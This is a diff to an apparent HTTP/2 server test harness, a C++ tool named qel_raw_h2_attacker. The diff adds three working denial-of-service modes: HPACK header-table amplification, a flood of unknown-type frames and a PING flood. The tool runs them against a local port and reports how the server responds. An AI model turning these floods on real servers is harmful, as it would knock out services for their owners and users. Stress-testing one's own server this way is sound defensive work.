@@ -11,6 +11,13 @@
 //                all of them but the last; held 8 s
 //   silent       N connections that send nothing; held 12 s
 //   cut-preface  N connections that send the first 10 bytes of the preface; held 12 s
+//   header-amplify  N connections, each a HEADERS block that puts a 4,000-byte field in the header
+//                table, then blocks of the largest size taken that name it once a byte (0xBE),
+//                some 65,000 times each, for 8 s or until the server closes
+//   dropped-flood  N connections at once sending frames of an unknown type as fast as they are
+//                taken for 10 s, each opened again when the server ends it
+//   ping-flood   N connections sending PINGs and reading none of the answers, up to 16 MB each,
+//                for 8 s or until the server ends them
 //
 // Prints one JSON line of what the server did: the GOAWAY codes and stream resets seen (by code),
 // how many connections it closed and how long after their opening.
@@ -21,6 +28,7 @@
 #include <chrono>
 #include <cstdio>
 #include <map>
+#include <optional>
 #include <string>
 #include <thread>
 #include <vector>
@@ -137,11 +145,40 @@ std::vector<h2::Connection> connect_all(int port, size_t n, bool preface, std::s
   return conns;
 }
 
+// A connection, counted as opened or as failed.
+std::optional<h2::Connection> open_counted(int port, std::atomic<size_t>& opened, std::atomic<size_t>& failed) {
+  auto c = h2::Connection::open(port);
+  ++(c ? opened : failed);
+  return c;
+}
+
+// Runs `one(connection)` on `n` connections at once, each on a thread of its own.
+template <class One>
+std::vector<h2::Connection> on_each(int port, size_t n, Tally& t, One one) {
+  std::vector<std::vector<h2::Connection>> kept(n);
+  std::vector<std::thread> threads;
+  std::atomic<size_t> opened{0}, failed{0}, sent{0};
+  for (size_t i = 0; i < n; ++i) {
+    threads.emplace_back([&, i] { sent += one(port, kept[i], opened, failed); });
+  }
+  for (auto& th : threads) th.join();
+  t.opened = opened;
+  t.failed_connects = failed;
+  t.sent = sent;
+  std::vector<h2::Connection> all;
+  for (auto& k : kept) {
+    for (auto& c : k) all.push_back(std::move(c));
+  }
+  return all;
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
   if (argc != 4) {
-    std::fprintf(stderr, "usage: qel_raw_h2_attacker PORT rapid-reset|open-streams|big-frame|silent|cut-preface N\n");
+    std::fprintf(stderr,
+                 "usage: qel_raw_h2_attacker PORT "
+                 "rapid-reset|open-streams|big-frame|silent|cut-preface|header-amplify|dropped-flood|ping-flood N\n");
     return 2;
   }
   qel::rt::raise_open_file_limit();
@@ -206,6 +243,72 @@ int main(int argc, char** argv) {
     conns = connect_all(port, t.n, false, first, t);
     t.sent = conns.size();
     hold(conns, started + std::chrono::seconds(12));
+  } else if (attack == "header-amplify") {
+    std::string big = h2::header_block({{":method", "POST"}, {":scheme", "http"}, {":path", std::string(kEcho)},
+                                        {":authority", "127.0.0.1"}, {"content-type", "application/grpc"}});
+    const std::string fields = big;
+    big += std::string("\x40\x05x-big\x7f\xa1\x1e", 10) + std::string(4000, 'b');
+    const std::string references = fields + std::string(65'536 - fields.size() - 16, '\xbe');
+    const auto blocks = [](uint32_t stream, std::string_view block) {
+      std::string out;
+      bool first = true;
+      do {
+        const std::string_view piece = block.substr(0, 16384);
+        block.remove_prefix(piece.size());
+        const uint8_t flags = static_cast<uint8_t>((block.empty() ? h2::kEndHeaders : 0) | (first ? h2::kEndStream : 0));
+        out += h2::frame(first ? h2::kHeaders : h2::kContinuation, flags, stream, piece);
+        first = false;
+      } while (!block.empty());
+      return out;
+    };
+    const auto until = started + std::chrono::seconds(8);
+    conns = on_each(port, t.n, t, [&](int p, std::vector<h2::Connection>& kept, auto& opened, auto& failed) {
+      size_t sent = 0;
+      auto c = open_counted(p, opened, failed);
+      if (!c) return sent;
+      c->set_stall_limit(milliseconds(2000));
+      bool open = c->send(blocks(1, big));
+      for (uint32_t id = 3; open && Clock::now() < until && id < 2'000'000; id += 2, ++sent) {
+        open = c->send(blocks(id, references));
+        c->read(milliseconds(0));
+      }
+      kept.push_back(std::move(*c));
+      return sent;
+    });
+  } else if (attack == "dropped-flood") {
+    std::string flood;
+    for (int i = 0; i < 4096; ++i) flood += h2::frame(0xfa, 0, 1, "");
+    const auto until = started + std::chrono::seconds(10);
+    conns = on_each(port, t.n, t, [&](int p, std::vector<h2::Connection>& kept, auto& opened, auto& failed) {
+      size_t sent = 0;
+      while (Clock::now() < until) {
+        auto c = open_counted(p, opened, failed);
+        if (!c) {
+          std::this_thread::sleep_for(milliseconds(10));
+          continue;
+        }
+        c->set_stall_limit(milliseconds(1000));
+        while (Clock::now() < until && c->send(flood)) ++sent;
+        if (kept.size() < 64) kept.push_back(std::move(*c));
+      }
+      return sent;
+    });
+  } else if (attack == "ping-flood") {
+    std::string pings;
+    for (int i = 0; i < 60'000; ++i) pings += h2::ping();
+    const auto until = started + std::chrono::seconds(8);
+    conns = on_each(port, t.n, t, [&](int p, std::vector<h2::Connection>& kept, auto& opened, auto& failed) {
+      size_t sent = 0;
+      auto c = open_counted(p, opened, failed);
+      if (!c) return sent;
+      for (int round = 0; round < 16 && c->send_unread(pings, std::chrono::duration_cast<milliseconds>(until - Clock::now()));
+           ++round) {
+        sent += 60'000;
+      }
+      c->read(milliseconds(3000), [](const h2::Answer& a) { return a.closed; });
+      kept.push_back(std::move(*c));
+      return sent;
+    });
   } else {
     std::fprintf(stderr, "unknown attack: %s\n", attack.c_str());
     return 2;
